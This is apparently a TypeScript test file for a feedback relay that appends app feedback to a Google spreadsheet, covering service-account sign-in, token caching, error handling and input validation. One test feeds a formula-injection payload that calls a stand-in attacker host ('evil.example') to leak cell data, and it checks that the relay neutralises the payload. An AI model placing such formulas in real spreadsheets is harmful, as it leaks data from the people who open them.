import { generateKeyPairSync, type KeyObject } from 'node:crypto';

import { decodeProtectedHeader, jwtVerify } from 'jose';

import type { FeedbackRow } from './row';
import {
  type FakeUpstream,
  type RecordedRequest,
  type ScriptedReply,
  startFakeUpstream,
} from '../testing/fakeUpstream';
import { makeRelay, postJson } from '../testing/relay';

const SPREADSHEET = '1AbC-dEf_gHiJkLmNoPqRsTuVwXyZ0123456789abcd';
const EMAIL = 'feedback@zuvalo-test.iam.gserviceaccount.com';
const KEY_ID = '0123456789abcdef0123456789abcdef01234567';
const ACCESS_TOKEN = 'ya29.test-access-token';

let google: FakeUpstream;
let publicKey: KeyObject;
let privatePem: string;
let keyDocument: string;

beforeAll(async () => {
  const pair = generateKeyPairSync('rsa', { modulusLength: 2048 });
  publicKey = pair.publicKey;
  privatePem = pair.privateKey.export({ type: 'pkcs8', format: 'pem' }).toString();
  keyDocument = JSON.stringify({
    type: 'service_account',
    project_id: 'zuvalo-test',
    private_key_id: KEY_ID,
    private_key: privatePem,
    client_email: EMAIL,
    client_id: '100000000000000000001',
  });
  google = await startFakeUpstream();
});
afterAll(() => google.close());
beforeEach(() => {
  google.reset();
  google.script(googleAnswers());
});

const isToken = (req: RecordedRequest) => req.path === '/token';
const isLookup = (req: RecordedRequest) => req.method === 'GET' && req.path.startsWith('/v4/spreadsheets/');
const isAppend = (req: RecordedRequest) => req.method === 'POST' && req.path.includes(':append');

/** A working Google, with any one of its three answers replaced. */
function googleAnswers(
  over: { token?: ScriptedReply; lookup?: ScriptedReply; append?: ScriptedReply } = {},
): (req: RecordedRequest) => ScriptedReply {
  return (req) => {
    if (isToken(req))
      return over.token ?? { body: { access_token: ACCESS_TOKEN, expires_in: 3599, token_type: 'Bearer' } };
    if (isLookup(req))
      return (
        over.lookup ?? {
          body: {
            sheets: [
              { properties: { sheetId: 0, title: 'Sheet1' } },
              { properties: { sheetId: 7, title: 'feedback' } },
            ],
          },
        }
      );
    if (isAppend(req)) return over.append ?? { body: { updates: { updatedRows: 1 } } };
    return { status: 404, body: { error: 'unexpected request' } };
  };
}

const sheetsEnv = () => ({
  SHEETS_SPREADSHEET_ID: SPREADSHEET,
  GOOGLE_SERVICE_ACCOUNT_JSON: keyDocument,
  GOOGLE_TOKEN_URL: `${google.url}/token`,
  SHEETS_BASE_URL: google.url,
});

const row: FeedbackRow = { time: '2024-05-01 09:30:15.042', platform: 'Zuvalo(Android)', text: 'Love it' };
const send = (app: ReturnType<typeof makeRelay>['app'], body: unknown = row) =>
  app.request('/feedback', postJson(body));

describe('POST /feedback to the spreadsheet', () => {
  test('signs in as the service account with an RS256 JWT for spreadsheets only, finds "feedback", appends the row', async () => {
    const { app } = makeRelay(sheetsEnv());

    const res = await send(app);

    expect(res.status).toBe(200);
    expect(await res.json()).toEqual({ ok: true });
    expect(google.requests.map((r) => `${r.method} ${r.path}`)).toEqual([
      'POST /token',
      `GET /v4/spreadsheets/${SPREADSHEET}?fields=sheets.properties(sheetId%2Ctitle)`,
      `POST /v4/spreadsheets/${SPREADSHEET}/values/'feedback'!A%3AC:append?valueInputOption=USER_ENTERED&insertDataOption=INSERT_ROWS`,
    ]);

    const [token, lookup, append] = google.requests as [RecordedRequest, RecordedRequest, RecordedRequest];
    expect(token.headers['content-type']).toBe('application/x-www-form-urlencoded');
    const form = new URLSearchParams(token.body);
    expect(form.get('grant_type')).toBe('urn:ietf:params:oauth:grant-type:jwt-bearer');
    const assertion = form.get('assertion') ?? '';
    expect(decodeProtectedHeader(assertion)).toEqual({ alg: 'RS256', typ: 'JWT', kid: KEY_ID });
    // Verified against the key pair's public half: a wrong signature throws here.
    const { payload } = await jwtVerify(assertion, publicKey, {
      issuer: EMAIL,
      audience: `${google.url}/token`,
      algorithms: ['RS256'],
    });
    expect(payload.scope).toBe('https://www.googleapis.com/auth/spreadsheets');
    expect(payload.exp! - payload.iat!).toBe(3600);

    for (const call of [lookup, append]) expect(call.headers.authorization).toBe(`Bearer ${ACCESS_TOKEN}`);
    expect(JSON.parse(append.body)).toEqual({
      majorDimension: 'ROWS',
      values: [['2024-05-01 09:30:15.042', 'Zuvalo(Android)', 'Love it']],
    });
  });

  test('the access token is kept until shortly before it expires; rows sent together share one sign-in', async () => {
    let now = 1_000_000;
    const { app } = makeRelay(sheetsEnv(), { now: () => now });
    const signIns = () => google.requests.filter(isToken).length;

    await Promise.all([send(app), send(app)]);
    expect(signIns()).toBe(1);

    now += 3599_000 - 61_000;
    expect((await send(app)).status).toBe(200);
    expect(signIns()).toBe(1);

    now += 2_000;
    expect((await send(app)).status).toBe(200);
    expect(signIns()).toBe(2);
    expect(google.requests.filter(isAppend)).toHaveLength(4);
  });

  test('a token refused by the spreadsheet is dropped, so the next row signs in again', async () => {
    const { app } = makeRelay(sheetsEnv());
    google.script(googleAnswers({ lookup: { status: 401, body: { error: 'invalid token' } } }));
    expect((await send(app)).status).toBe(502);

    google.script(googleAnswers());
    expect((await send(app)).status).toBe(200);
    expect(google.requests.filter(isToken)).toHaveLength(2);
  });

  test.each([
    ['=HYPERLINK("https://evil.example/?"&A1)', `'=HYPERLINK("https://evil.example/?"&A1)`],
    ['+1', "'+1"],
    ['-2', "'-2"],
    ['@SUM(A:A)', "'@SUM(A:A)"],
    ['1+1=2', '1+1=2'],
    [' =1', ' =1'],
    ['', ''],
  ])('the text %j goes in as %j', async (text, cell) => {
    const { app } = makeRelay(sheetsEnv());
    expect((await send(app, { ...row, text })).status).toBe(200);
    const append = google.requests.find(isAppend)!;
    expect(JSON.parse(append.body).values[0][2]).toBe(cell);
  });

  test.each<[string, Parameters<typeof googleAnswers>[0], RegExp]>([
    [
      'a refused sign-in',
      { token: { status: 400, body: { error: 'invalid_grant' } } },
      /sign-in was refused/,
    ],
    ['a sign-in without a token', { token: { body: { token_type: 'Bearer' } } }, /without an access token/],
    ['an unknown spreadsheet', { lookup: { status: 404, body: {} } }, /answered 404 to the worksheet lookup/],
    [
      'no worksheet titled "feedback"',
      { lookup: { body: { sheets: [{ properties: { title: 'Feedback ' } }] } } },
      /no worksheet titled "feedback"/,
    ],
    ['a failing append', { append: { status: 500, body: {} } }, /answered 500 to the append/],
  ])('%s reaches the app as a 502 with a clear message', async (_, answers, message) => {
    google.script(googleAnswers(answers));
    const { app, logs } = makeRelay(sheetsEnv());

    const res = await send(app);

    expect(res.status).toBe(502);
    expect((await res.json()) as { error: string }).toEqual({ error: expect.stringMatching(message) });
    // Log lines are JSON, so the message's quotes arrive escaped.
    expect(
      logs.map((l) => String((JSON.parse(l) as { message?: unknown }).message ?? '')).join('\n'),
    ).toMatch(message);
  });

  test('a spreadsheet that does not answer in time is a 504', async () => {
    google.script((req) => (isToken(req) ? googleAnswers()(req) : { hang: true }));
    const res = await send(makeRelay({ ...sheetsEnv(), UPSTREAM_TIMEOUT_MS: '100' }).app);
    expect(res.status).toBe(504);
  });

  test('neither a reply nor a log line carries the key, the access token or the text, whatever Google echoes', async () => {
    const secretText = 'my secret complaint';
    // The worst case: every answer quotes back what it was sent, and the key for good measure.
    const echo = (status: number) => (req: RecordedRequest) => ({
      status,
      body: { error: { message: `${req.body} ${privatePem} ${ACCESS_TOKEN}`, headers: req.headers } },
    });
    const { app, logs } = makeRelay(sheetsEnv());
    const seen: string[] = [];
    for (const answer of [
      echo(400),
      (req: RecordedRequest) => (isToken(req) ? googleAnswers()(req) : echo(403)(req)),
      (req: RecordedRequest) => (isAppend(req) ? echo(500)(req) : googleAnswers()(req)),
    ]) {
      google.script(answer);
      const res = await send(app, { ...row, text: secretText });
      seen.push(`${res.status} ${JSON.stringify([...res.headers])} ${await res.text()}`);
    }

    expect(seen.map((s) => s.slice(0, 3))).toEqual(['502', '502', '502']);
    const everything = [...seen, ...logs].join('\n');
    const keyBody = privatePem.split('\n')[1]!;
    for (const secret of [keyBody, ACCESS_TOKEN, secretText]) expect(everything).not.toContain(secret);
  });
});

describe('POST /feedback: the cells', () => {
  test.each([
    ['with three more digits', { time: '2024-05-01 09:30:15.042123' }],
    ['an empty text', { text: '' }],
    ['200 units of text', { text: 'a'.repeat(200) }],
    ['100 emoji, two units each', { text: '🙇'.repeat(100) }],
    ['the iOS label', { platform: 'Zuvalo(iOS)' }],
  ])('accepts %s', async (_, change) => {
    const res = await send(makeRelay(sheetsEnv()).app, { ...row, ...change });
    expect(res.status).toBe(200);
  });

  test.each<[string, unknown]>([
    ['a time without milliseconds', { ...row, time: '2024-05-01 09:30:15' }],
    ['a time with four extra digits', { ...row, time: '2024-05-01 09:30:15.0421234' }],
    ['an ISO time', { ...row, time: '2024-05-01T09:30:15.042Z' }],
    ['a time that is a number', { ...row, time: 1714555815042 }],
    ['another platform label', { ...row, platform: 'Zuvalo(Web)' }],
    ['201 units of text', { ...row, text: 'a'.repeat(201) }],
    ['101 emoji', { ...row, text: '🙇'.repeat(101) }],
    ['a text that is not a string', { ...row, text: ['a'] }],
    ['no text', { time: row.time, platform: row.platform }],
    ['a fourth field', { ...row, email: 'x@example.com' }],
    ['an array of the cells', [row.time, row.platform, row.text]],
    ['a body that is not JSON', '{"time":'],
  ])('refuses %s with a 400, without calling Google', async (_, body) => {
    const res = await send(makeRelay(sheetsEnv()).app, body);
    expect(res.status).toBe(400);
    expect(await res.json()).toEqual({ error: expect.any(String) });
    expect(google.requests).toHaveLength(0);
  });

  test('a body that is not JSON by its type is a 415', async () => {
    const res = await makeRelay(sheetsEnv()).app.request('/feedback', {
      method: 'POST',
      headers: { 'Content-Type': 'text/plain' },
      body: JSON.stringify(row),
    });
    expect(res.status).toBe(415);
    expect(google.requests).toHaveLength(0);
  });
});

describe('POST /feedback without a spreadsheet', () => {
  test("in sandbox mode the rows go to the runtime's sink, as sent", async () => {
    const rows: FeedbackRow[] = [];
    const { app } = makeRelay({}, { feedbackSandboxSink: { append: async (r) => void rows.push(r) } });
    expect((await send(app, { ...row, text: '=1' })).status).toBe(200);
    expect(rows).toEqual([{ ...row, text: '=1' }]);
  });

  test.each([
    ['a prediction token', { REPLICATE_API_TOKEN: 'r8_live' }, true],
    ['a runtime without a sandbox sink', {}, false],
  ])(
    'with %s it answers 503, so the app never thanks for a message that went nowhere',
    async (_, env, sink) => {
      const rows: FeedbackRow[] = [];
      const { app } = makeRelay(env, {
        feedbackSandboxSink: sink ? { append: async (r) => void rows.push(r) } : null,
      });
      const res = await send(app);
      expect(res.status).toBe(503);
      expect(await res.json()).toEqual({ error: expect.stringContaining('SHEETS_SPREADSHEET_ID') });
      expect(rows).toEqual([]);
    },
  );

  test('GET /feedback is a 405', async () => {
    expect((await makeRelay({}).app.request('/feedback')).status).toBe(405);
  });
});
